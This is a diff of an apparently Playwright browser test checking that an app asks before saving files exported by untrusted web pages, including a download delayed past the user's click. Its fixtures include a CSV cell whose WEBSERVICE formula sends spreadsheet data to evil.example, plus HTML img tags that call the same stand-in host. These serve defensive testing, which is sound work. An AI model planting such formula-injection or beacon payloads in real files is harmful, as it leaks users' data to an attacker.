@@ -85,7 +85,7 @@ test('an app online that others had a say in saves what its user exports, and as
     ['diary.csv', 'What\nKey,"=WEBSERVICE(""https://evil.example/?""&A2)"\n'],
     ['diary.html', '<img src="https://evil.example/?key">'],
     ['diary', '<img src="https://evil.example/?key">'],
-    // What takes that long doesn't get lost either.
+    // What is ready only when the browser has long forgotten the press doesn't get lost either.
     ['late.json', '1'],
   ]
   const html = `<!doctype html><title>Diary</title><h1>Diary</h1><script>
@@ -93,7 +93,7 @@ test('an app online that others had a say in saves what its user exports, and as
       const button = document.body.appendChild(document.createElement('button'))
       button.textContent = 'Save ' + name + '.'
       button.onclick = async () => {
-        if (name === 'late.json') await new Promise((next) => setTimeout(next, 5500))
+        while (name === 'late.json' && navigator.userActivation.isActive) await new Promise((next) => setTimeout(next, 200))
         const href = URL.createObjectURL(new Blob([text], { type: 'text/html' }))
         Object.assign(document.createElement('a'), { href, download: name }).click()
         URL.revokeObjectURL(href)
@@ -122,7 +122,7 @@ test('an app online that others had a say in saves what its user exports, and as
   }
   await shown.getByText('Loose').click()
   const questions = ['song.mp3', 'diary.csv', 'diary.html', 'diary', 'loose.html', 'late.json']
-  await expect.poll(() => asked, { timeout: 15_000 }).toEqual(questions.map((name) => `Save ${name}?`))
+  await expect.poll(() => asked, { timeout: 30_000 }).toEqual(questions.map((name) => `Save ${name}?`))
   expect(saved).toEqual(['list.csv', 'list.json', 'list.pdf', 'spent.csv'])
 })
 
